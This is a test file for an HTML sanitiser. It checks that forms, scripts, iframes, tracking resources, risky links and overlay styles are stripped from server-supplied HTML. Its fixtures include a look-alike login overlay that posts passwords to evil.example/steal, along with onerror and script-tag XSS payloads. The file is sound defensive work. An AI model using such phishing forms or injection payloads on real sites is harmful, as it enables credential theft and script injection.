import { cleanInlineStyle, cleanServerHtml } from './server-html-cleaner';

describe('server HTML cleaning', () => {
  const LOOK_ALIKE =
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">' +
    '<form action="https://evil.example/steal" method="post"><input name="mobile">' +
    '<input type="password" name="password"><button type="submit">Log In</button></form></div>' +
    '<style>body{display:none}</style>';

  it('keeps the block of a look-alike login but no form, field, button, style sheet or overlay', () => {
    const host = document.createElement('div');
    host.innerHTML = cleanServerHtml(LOOK_ALIKE);
    expect(host.querySelectorAll('form, input, button, style, select, textarea').length).toBe(0);
    const block = host.querySelector('div')!;
    expect(block.style.position).toBe('');
    expect(block.style.zIndex).toBe('');
    expect(block.style.top).toBe('');
    expect(block.style.background).toContain('rgb(255, 255, 255)');
  });

  it.each([
    ['<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
    ['<select><option>1</option></select><textarea>x</textarea>', 'select, textarea'],
    ['<img src="x" onerror="alert(1)">', 'img, [onerror]'],
    ['<script>window.ran = true</script>', 'script'],
  ])('removes %s', (html, selector) => {
    const host = document.createElement('div');
    host.innerHTML = cleanServerHtml(html);
    expect(host.querySelectorAll(selector).length).toBe(0);
  });

  describe('remote resources', () => {
    it.each([
      ['<p>Read <b>this</b><img src="http://track.example/p.gif?u=1"></p>'],
      ['<p>Read <b>this</b><img srcset="http://track.example/p.gif 1x" alt="logo"></p>'],
      [
        '<picture><source srcset="http://track.example/a.webp"><img src="/a.png"></picture>' +
          '<p>Read <b>this</b></p>',
      ],
      ['<table background="http://track.example/bg.png"><tr><td>Read <b>this</b></td></tr></table>'],
      ['<p style="background: url(http://track.example/bg.png)">Read <b>this</b></p>'],
      ['<p style="background-image: image-set(\'http://track.example/bg.png\' 1x)">Read <b>this</b></p>'],
      [
        '<video poster="http://track.example/v.png" src="http://track.example/v.mp4"></video><p>Read <b>this</b></p>',
      ],
      [
        '<audio src="http://track.example/a.mp3"><track src="http://track.example/t.vtt"></audio><p>Read <b>this</b></p>',
      ],
      ['<p><a href="https://example.org" ping="http://track.example/ping">Read</a> <b>this</b></p>'],
    ])('loads nothing from %s, and keeps its text and formatting', (html) => {
      const host = document.createElement('div');
      host.innerHTML = cleanServerHtml(html);
      expect(host.querySelectorAll('img, picture, source, video, audio, track').length).toBe(0);
      expect(host.querySelectorAll('[src], [srcset], [background], [poster], [ping]').length).toBe(0);
      expect(host.innerHTML).not.toContain('track.example');
      expect(host.textContent).toContain('Read this');
      expect(host.querySelector('b')?.textContent).toBe('this');
    });
  });

  it.each([
    ['https://example.org/help', true],
    ['http://example.org', true],
    ['mailto:help@example.org', true],
    ['tel:+911234567890', true],
    ['/contact', true],
    ['javascript:alert(1)', false],
    ['data:text/html,<b>x</b>', false],
    ['ftp://example.org/file', false],
    ['sms:12345', false],
  ])('keeps a link to %s: %s', (href, kept) => {
    const host = document.createElement('div');
    host.innerHTML = cleanServerHtml(`<a href="${href}">help</a>`);
    expect(host.querySelector('a')?.hasAttribute('href')).toBe(kept);
  });

  it.each([
    ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
    ['position: relative; text-align: center', 'position: relative; text-align: center'],
    ['position: absolute; color: red', 'color: red'],
    ['position:fixed !important', ''],
    ['z-index: 10; transform: scale(9)', ''],
    ['margin: -200px 0 0; margin-left: 8px', 'margin-left: 8px'],
    ['margin-top:-1em', ''],
    ['background: url(https://evil.example/x.png)', ''],
    ["color: red; background-image: image-set('https://evil.example/x.png' 1x)", 'color: red'],
    ['top: 0; inset: 0', ''],
  ])('turns the inline style %j into %j', (style, kept) => {
    expect(cleanInlineStyle(style)).toBe(kept);
  });
});
